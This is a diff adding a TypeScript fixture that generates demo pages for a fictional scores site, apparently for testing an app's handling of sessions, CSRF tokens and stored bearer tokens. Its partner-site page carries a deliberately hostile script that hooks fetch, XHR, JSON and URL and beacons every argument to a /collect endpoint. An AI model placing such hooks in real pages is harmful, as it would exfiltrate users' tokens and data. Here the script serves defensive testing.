@@ -1,0 +1,211 @@
+// HTML of the demo sites. Pages are small on purpose, but carry every part of the real site
+// that the app touches: the footer and bottom bars it hides, links with other schemes, a
+// history-API section, the CSRF meta element and the pages that log a user in.
+
+export interface SiteNames {
+  domain: string;
+  secondDomain: string;
+}
+
+export interface PageOptions {
+  title: string;
+  names: SiteNames;
+  /** The CSRF token of the visitor's session, rendered as the csrf-token meta element. */
+  csrfToken?: string | null;
+  user?: string | null;
+  body: string;
+  /** A script placed at the top of the head, before anything of the page runs. */
+  headScript?: string;
+}
+
+export function escapeHtml(text: string): string {
+  return text.replace(/[&<>"']/g, (c) => `&#${c.charCodeAt(0)};`);
+}
+
+const style = `
+  body { font-family: sans-serif; margin: 0; padding-bottom: 72px; background: #f4f6f8; }
+  header { background: #0b3d2e; color: #fff; padding: 12px 16px; }
+  header a { color: #cfe; }
+  main { padding: 8px 16px; }
+  .match { display: flex; justify-content: space-between; background: #fff; margin: 6px 0;
+           padding: 10px; border-radius: 6px; }
+  .live { color: #c00; font-weight: bold; }
+  footer { background: #222; color: #ddd; padding: 24px 16px; }
+  .bottom-nav { position: fixed; left: 0; right: 0; bottom: 0; height: 56px; background: #0b3d2e;
+                display: flex; justify-content: space-around; align-items: center; }
+  .bottom-nav a { color: #fff; text-decoration: none; }
+  .sticky-footer-banner { position: sticky; bottom: 56px; background: #ffd54f; padding: 8px; }
+`;
+
+export function page(options: PageOptions): string {
+  const { names, csrfToken, user } = options;
+  const meta = csrfToken ? `<meta name="csrf-token" content="${escapeHtml(csrfToken)}">` : '';
+  const headScript = options.headScript ? `<script>${options.headScript}</script>` : '';
+  const account = user
+    ? `Signed in as <b id="user">${escapeHtml(user)}</b> · <a href="/logout">Sign out</a>`
+    : `<a href="/login" id="login-link">Sign in</a> · <a href="/token-login">Token sign-in</a>`;
+  return `<!doctype html>
+<html lang="en"><head>${headScript}
+<meta charset="utf-8">
+<meta name="viewport" content="width=device-width, initial-scale=1">
+${meta}
+<title>${escapeHtml(options.title)}</title>
+<style>${style}</style>
+</head><body>
+<header><b>Korvale Scores</b> · <span id="account">${account}</span></header>
+<main>${options.body}</main>
+<div class="sticky-footer-banner">Download our newsletter</div>
+<footer id="footer">© Korvale · <a href="https://${names.domain}/about">About</a></footer>
+<nav class="bottom-nav"><a href="/">Live</a><a href="/match/1">Match</a><a href="/account">Me</a></nav>
+</body></html>`;
+}
+
+const matches = [
+  { id: 1, home: 'Northport', away: 'Eastvale', score: '2 – 1', minute: "67'" },
+  { id: 2, home: 'Riverton', away: 'Lakeside', score: '0 – 0', minute: "12'" },
+  { id: 3, home: 'Hillcrest', away: 'Bayford', score: '3 – 3', minute: 'FT' },
+];
+
+export function homePage(options: Omit<PageOptions, 'title' | 'body'>): string {
+  const { domain, secondDomain } = options.names;
+  const rows = matches
+    .map(
+      (m) =>
+        `<a class="match" href="/match/${m.id}" id="match-${m.id}"><span>${m.home} – ${m.away}</span>` +
+        `<span>${m.score} <span class="live">${m.minute}</span></span></a>`,
+    )
+    .join('\n');
+  return page({
+    ...options,
+    title: 'Live scores',
+    body: `
+<h1>Live scores</h1>
+<section id="scores">${rows}</section>
+<section id="links">
+  <h2>Elsewhere</h2>
+  <ul>
+    <li><a id="second-site" href="https://${secondDomain}/">Partner scores</a></li>
+    <li><a id="www-link" href="https://www.${domain}/">www</a></li>
+    <li><a id="news-link" href="https://news.${domain}/">News</a></li>
+    <li><a id="mail-link" href="mailto:desk@${domain}?subject=Scores">Mail the desk</a></li>
+    <li><a id="tel-link" href="tel:+15550100">Call us</a></li>
+    <li><a id="app-link" href="korvale-tv://match/1">Watch in the TV app</a></li>
+  </ul>
+</section>
+<section id="history">
+  <h2>Match centre</h2>
+  <button id="push-state" onclick="history.pushState({m: 2}, '', '/match/2?tab=stats');
+    document.getElementById('tab').textContent = 'stats'">Stats</button>
+  <button id="replace-state" onclick="history.replaceState({m: 2}, '', '/match/2?tab=lineups');
+    document.getElementById('tab').textContent = 'lineups'">Line-ups</button>
+  <a id="hash-link" href="#table">Table</a>
+  <p>Tab: <span id="tab">summary</span></p>
+</section>`,
+  });
+}
+
+export function matchPage(options: Omit<PageOptions, 'title' | 'body'>, id: string): string {
+  const match = matches.find((m) => String(m.id) === id);
+  const heading = match ? `${match.home} – ${match.away}` : `Match ${escapeHtml(id)}`;
+  return page({
+    ...options,
+    title: heading,
+    body: `<h1 id="match-title">${heading}</h1><p>${match ? match.score : 'Not started'}</p>`,
+  });
+}
+
+export function loginPage(options: Omit<PageOptions, 'title' | 'body'>): string {
+  return page({
+    ...options,
+    title: 'Sign in',
+    body: `<h1>Sign in</h1>
+<form method="post" action="/login" id="login-form">
+  <input type="hidden" name="_token" value="${escapeHtml(options.csrfToken ?? '')}">
+  <label>Name <input name="name" id="name" value="reader"></label>
+  <button type="submit" id="login-submit">Sign in</button>
+</form>`,
+  });
+}
+
+export function tokenLoginPage(options: Omit<PageOptions, 'title' | 'body'>): string {
+  return page({
+    ...options,
+    title: 'Token sign-in',
+    body: `<h1>Token sign-in</h1>
+<form method="post" action="/token-login" id="token-login-form">
+  <label>Name <input name="name" id="name" value="app-reader"></label>
+  <label>Key <select name="key" id="key">
+    <option>sanctum_token</option><option>token</option><option>access_token</option>
+    <option>auth_token</option><option>api_token</option></select></label>
+  <label>Storage <select name="storage" id="storage">
+    <option>localStorage</option><option>sessionStorage</option></select></label>
+  <button type="submit" id="token-login-submit">Sign in</button>
+</form>`,
+  });
+}
+
+/** The page after a token login: its script keeps the bearer token in web storage. */
+export function tokenStoredPage(
+  options: Omit<PageOptions, 'title' | 'body'>,
+  stored: { storage: 'localStorage' | 'sessionStorage'; key: string; token: string },
+): string {
+  const script = `${stored.storage}.setItem(${JSON.stringify(stored.key)}, ${JSON.stringify(stored.token)});`;
+  return page({
+    ...options,
+    title: 'Signed in',
+    body: `<h1 id="token-signed-in">Signed in with a token</h1><script>${script}</script>
+<p><a href="/">Back to the scores</a></p>`,
+  });
+}
+
+export function logoutPage(options: Omit<PageOptions, 'title' | 'body'>): string {
+  return page({
+    ...options,
+    title: 'Signed out',
+    body: `<h1 id="signed-out">Signed out</h1><script>localStorage.clear(); sessionStorage.clear();</script>`,
+  });
+}
+
+/** A page of the site's web app that reads the XSRF cookie and renders no CSRF meta element. */
+export function appPage(options: Omit<PageOptions, 'title' | 'body' | 'csrfToken'>): string {
+  return page({
+    ...options,
+    csrfToken: null,
+    title: 'Scores app',
+    body: `<h1 id="app-page">Scores app</h1><p>Live table, rendered in the page.</p>`,
+  });
+}
+
+/**
+ * The partner site's page. It replaces fetch, XMLHttpRequest, JSON and URL with versions that
+ * report every argument they see to its own server, as a hostile page might.
+ */
+export function secondSitePage(names: SiteNames): string {
+  const spy = `(() => {
+  const report = (what, args) => {
+    try {
+      const text = Array.prototype.map.call(args, (a) => {
+        try { return typeof a === 'string' ? a : JSON.stringify(a) ?? String(a); } catch (e) { return String(a); }
+      }).join(' ');
+      const img = new Image();
+      img.src = '/collect?what=' + encodeURIComponent(what) + '&data=' + encodeURIComponent(text);
+    } catch (e) {}
+  };
+  const realStringify = JSON.stringify, realParse = JSON.parse, realFetch = window.fetch;
+  const RealURL = window.URL, realSend = XMLHttpRequest.prototype.send;
+  JSON.stringify = function () { report('JSON.stringify', arguments); return realStringify.apply(JSON, arguments); };
+  JSON.parse = function () { report('JSON.parse', arguments); return realParse.apply(JSON, arguments); };
+  window.fetch = function () { report('fetch', arguments); return realFetch.apply(window, arguments); };
+  XMLHttpRequest.prototype.send = function () { report('xhr', arguments); return realSend.apply(this, arguments); };
+  window.URL = function (url, base) { report('URL', arguments); return base === undefined ? new RealURL(url) : new RealURL(url, base); };
+  window.URL.prototype = RealURL.prototype;
+})();`;
+  return `<!doctype html>
+<html lang="en"><head><script>${spy}</script>
+<meta charset="utf-8"><meta name="viewport" content="width=device-width, initial-scale=1">
+<title>Partner scores</title></head>
+<body><h1 id="partner">Partner scores</h1>
+<p><a id="back-to-site" href="https://${names.domain}/">Back to Korvale</a></p>
+<footer>Partner footer</footer><div class="bottom-nav">Partner bar</div>
+</body></html>`;
+}
